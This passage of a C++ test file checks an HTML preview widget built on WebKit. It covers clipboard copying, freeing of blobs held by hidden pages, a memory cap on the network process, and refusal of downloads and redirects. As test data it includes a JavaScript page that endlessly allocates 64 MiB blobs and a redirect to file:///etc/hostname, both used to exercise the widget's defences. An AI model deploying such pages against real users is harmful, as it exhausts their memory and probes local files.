  // Released only once the selection has arrived, as a user holds the button while dragging.
  const bool selected = testing_env::waitUntil(
      [&] { return primary->wait_for_text().find("Disclaimer") != std::string::npos; }, 10000);
  pointerEvent(GDK_BUTTON_RELEASE, 600);
  EXPECT_TRUE(selected) << primary->wait_for_text();
  Gtk::Clipboard::get()->set_text("before the copy");
  window->pagePreview.runEditCommand("Copy");
  EXPECT_TRUE(testing_env::waitUntil(
      [&] { return Gtk::Clipboard::get()->wait_for_text().find("Disclaimer") != std::string::npos; },
      10000))
      << Gtk::Clipboard::get()->wait_for_text();
}

// The resident memory of the web engine's network process, in MiB; 0 while
// there is none.
long networkProcessMiB() {
  for (const testing_env::ChildProcess& child : testing_env::liveChildren()) {
    if (child.name.find("WebKitNetworkProcess") == std::string::npos) continue;
    std::ifstream status("/proc/" + std::to_string(child.pid) + "/status");
    for (std::string line; std::getline(status, line);)
      if (line.starts_with("VmRSS:")) return std::stol(line.substr(6)) / 1024;
  }
  return 0;
}

// A condition that reads the process table, asked at most ten times a second.
std::function<bool()> sampled(std::function<bool()> condition) {
  return [condition, next = gint64(0), last = false]() mutable {
    if (g_get_monotonic_time() >= next) {
      last = condition();
      next = g_get_monotonic_time() + 100 * 1000;
    }
    return last;
  };
}

// A page's blobs live in the network process, which all views share. Those
// of a page that is left (the tab hidden) are let go at once, not when the
// program ends.
TEST_F(HostilePageTest, AHiddenPageLeavesNoBlobsBehind) {
  show("blobs",
       "var kept = []; setTimeout(function () {"  // once the page has said it is shown
       "  var bytes = new Uint8Array(64 << 20); bytes.fill(7);"
       "  for (var i = 0; i < 2; ++i) kept.push(new Blob([bytes, String(i)]));"
       "  bytes = null; }, 1000)");
  ASSERT_TRUE(testing_env::waitUntil(sampled([] { return networkProcessMiB() > 160; }), 60000))
      << "the blobs were not in the network process: " << networkProcessMiB() << " MiB";
  const long withBlobs = networkProcessMiB();
  window->tabs.set_current_page(0);
  EXPECT_TRUE(testing_env::waitUntil(sampled([] { return networkProcessMiB() < 110; }), 60000))
      << withBlobs << " MiB with the blobs, " << networkProcessMiB() << " MiB after hiding";
}

// A page that makes 64 MiB blobs without end, counting them in its title:
// the network process is ended at its limit rather than growing with the
// page. The page's web process may go with it (the preview then says that
// the page has stopped, and Reload brings it back in a new one). The network
// process's footprint is measured every 50 ms meanwhile; between two of the
// engine's checks (each second) the page adds a few blobs more at most.
TEST_F(HostilePageTest, EndlessBlobsStopAtTheNetworkProcessLimit) {
  constexpr long kLimitMiB = 300;
  ui::webProcessLimits().networkMemoryMiB = kLimitMiB;
  show("endless-blobs",
       "var bytes = new Uint8Array(64 << 20); bytes.fill(7); var kept = []; var n = 0;"
       "setInterval(function () { kept.push(new Blob([bytes, String(n)]));"
       "  document.title = String(++n); }, 250)");
  struct Measure {
    long largestMiB = 0;
    int blobs = 0;
    ui::HtmlViewer* viewer;
  } measure{0, 0, &window->pagePreview};
  const guint sampling = g_timeout_add(
      50,
      +[](gpointer data) -> gboolean {
        auto& m = *static_cast<Measure*>(data);
        m.largestMiB = std::max(m.largestMiB, networkProcessMiB());
        m.blobs = std::max(m.blobs, std::atoi(m.viewer->shownTitle().c_str()));
        return G_SOURCE_CONTINUE;
      },
      &measure);
  ui::PreviewNotice& notice = window->pagePreview.notice();
  // The engine either ends the page's web process with the network process
  // (the preview then says it has stopped), or the page goes on with a new
  // network process, and its blobs (768 MiB by the twelfth) are ended anew.
  const bool done = testing_env::waitUntil(
      [&] { return notice.get_visible() || measure.blobs >= 12; }, 90000);
  g_source_remove(sampling);
  // Recorded for the measurement: the XML report of the run holds them.
  RecordProperty("largest_network_process_mib", int(measure.largestMiB));
  RecordProperty("blobs_made", measure.blobs);
  ASSERT_TRUE(done) << measure.blobs << " blobs made, the network process at most "
                    << measure.largestMiB << " MiB";
  if (notice.get_visible()) EXPECT_EQ(notice.title().get_text(), "The preview has stopped");
  // The blobs reached the limit in the network process (so it is theirs, and
  // the measurement sees them), and went no further than a few beyond it.
  EXPECT_GE(measure.largestMiB, kLimitMiB) << measure.blobs << " blobs";
  EXPECT_LT(measure.largestMiB, kLimitMiB + 400) << measure.blobs << " blobs";

  if (notice.get_visible()) {
    service.page = page("back-after-blobs", "");
    notice.button().clicked();
    EXPECT_TRUE(
        testing_env::waitUntil([&] { return service.asked("/done-back-after-blobs"); }, 30000));
    EXPECT_FALSE(notice.get_visible());
  }
}

// The service's own address answered with something the preview does not
// show: a download in place of the page, or a redirect to a file of this
// machine. The preview says which in the program's words (not that the page
// used too much memory), and "Try again" loads the page anew.
TEST_F(HostilePageTest, AnAnswerThePreviewDoesNotShowIsNamed) {
  struct Case {
    const char* name;
    bool attachment;
    std::string redirectTo;
    std::string text;
  };
  const Case cases[] = {
      {"attachment", true, "", Language::langPreviewDownloadText("en")},
      {"redirect to a file", false, "file:///etc/hostname",
       Language::langPreviewRedirectRefused("en")},
  };
  show("first", "");
  ui::PreviewNotice& notice = window->pagePreview.notice();
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    service.ownPageAsAttachment = c.attachment;
    service.redirectTo = c.redirectTo;
    window->pagePreview.loadAddress(window->pagePreview.requestedAddress());
    ASSERT_TRUE(testing_env::waitUntil([&] { return notice.get_visible(); }, 30000));
    EXPECT_EQ(notice.title().get_text(), "The page is not shown");
    EXPECT_EQ(notice.text().get_text(), c.text);
    EXPECT_EQ(notice.button().get_label(), "Try again");
    service.ownPageAsAttachment = false;
    service.redirectTo.clear();
    service.page = page(std::string("back-after-") + c.name, "");
    notice.button().clicked();
    EXPECT_TRUE(testing_env::waitUntil(
        [&] { return service.asked(std::string("/done-back-after-") + c.name); }, 30000));
    EXPECT_FALSE(notice.get_visible());
  }
}

}  // namespace
